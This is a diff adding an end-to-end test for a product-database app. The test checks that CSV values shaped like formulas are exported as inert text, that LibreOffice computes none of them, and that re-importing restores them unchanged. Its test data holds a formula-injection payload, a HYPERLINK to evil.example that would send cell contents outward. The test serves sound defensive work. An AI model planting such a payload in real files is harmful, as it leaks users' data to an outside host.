@@ -2,6 +2,7 @@
 // chosen through the real file chooser goes through the mapper into the
 // database; the CSV export, the products deleted on the products screen and
 // the exported file imported again give back the same database.
+import { execFileSync } from 'node:child_process';
 import { existsSync, readFileSync } from 'node:fs';
 import path from 'node:path';
 import { expect, test, type Page } from '@playwright/test';
@@ -88,6 +89,67 @@ test('CSV in through the mapper, exported, products deleted, the export imported
   await expect(mapper.locator('#mapNew')).toBeHidden();
   await mapper.locator('#mapGo').click();
   await expect(mapper).toHaveCount(0);
+  await expect.poll(() => storedRows(page)).toEqual(before);
+});
+
+/** LibreOffice's command, when it is installed (Debian libreoffice-calc-nogui). */
+function soffice(): string | null {
+  try {
+    execFileSync('soffice', ['--version'], { stdio: 'ignore', timeout: 60_000 });
+    return 'soffice';
+  } catch {
+    return null;
+  }
+}
+
+test('values that look like formulas are exported as text: LibreOffice runs none, and the import gives them back', async () => {
+  const { page } = app;
+  await page.locator('[data-tab="db"]').click();
+  const [nameField, priceField, skuField] = await page.locator('#dbChips .db-chip-name').allTextContents();
+  const csv =
+    `\ufeff${nameField};${priceField};${skuField}\r\n` +
+    '"=HYPERLINK(""http://evil.example/?""&A1;""Prix"")";-2,50;@SUM(A1:A9)\r\n' +
+    '+1 514 555 0199;-1+2;\'=déjà marqué\r\n';
+  await chooseSheet(page, { name: 'formules.csv', buffer: Buffer.from(csv) });
+  await page.locator('#mapGo').click();
+  const before = await storedRows(page);
+  expect(before.slice(-2)).toEqual([
+    { [nameField]: '=HYPERLINK("http://evil.example/?"&A1;"Prix")', [priceField]: '-2,50', [skuField]: '@SUM(A1:A9)' },
+    { [nameField]: '+1 514 555 0199', [priceField]: '-1+2', [skuField]: '=déjà marqué' },
+  ]);
+
+  await page.locator('#expCsv').click();
+  const names = ['product-database.csv', 'base-de-produits.csv'].map((n) => path.join(saveDir, n));
+  await expect.poll(() => names.some(existsSync)).toBe(true);
+  const file = names.find(existsSync)!;
+  const lines = readFileSync(file, 'utf8').split('\r\n');
+  expect(lines).toContain(`"'=HYPERLINK(""http://evil.example/?""&A1;""Prix"")";-2,50;'@SUM(A1:A9)`);
+  expect(lines).toContain("'+1 514 555 0199;'-1+2;'=déjà marqué");
+
+  const lo = soffice();
+  if (lo) {
+    // Opened in a real spreadsheet (";" separated, UTF-8): no cell of the file is a formula.
+    const out = freshDir('lo');
+    execFileSync(lo, ['--headless', '--infilter=CSV:59,34,76,1', '--convert-to', 'xlsx', '--outdir', out, file], {
+      env: { ...process.env, HOME: out },
+      stdio: 'ignore',
+      timeout: 120_000,
+    });
+    const xlsx = path.join(out, path.basename(file).replace(/\.csv$/, '.xlsx'));
+    const sheet = execFileSync('unzip', ['-p', xlsx, 'xl/worksheets/sheet1.xml'], { encoding: 'utf8' });
+    expect(sheet).toContain('<sheetData>');
+    expect(sheet).not.toMatch(/<f[ >]/);
+  }
+
+  // Read back by the program itself: the very same values.
+  await page.locator('[data-tab="prod"]').click();
+  await page.locator('#selAll').check();
+  await page.locator('#delSelProd').click();
+  await page.locator('[data-testid="ask-ok"]').click();
+  await expect.poll(async () => (await storedRows(page)).length).toBe(0);
+  await page.locator('[data-tab="db"]').click();
+  await chooseSheet(page, file);
+  await page.locator('#mapGo').click();
   await expect.poll(() => storedRows(page)).toEqual(before);
 });
 
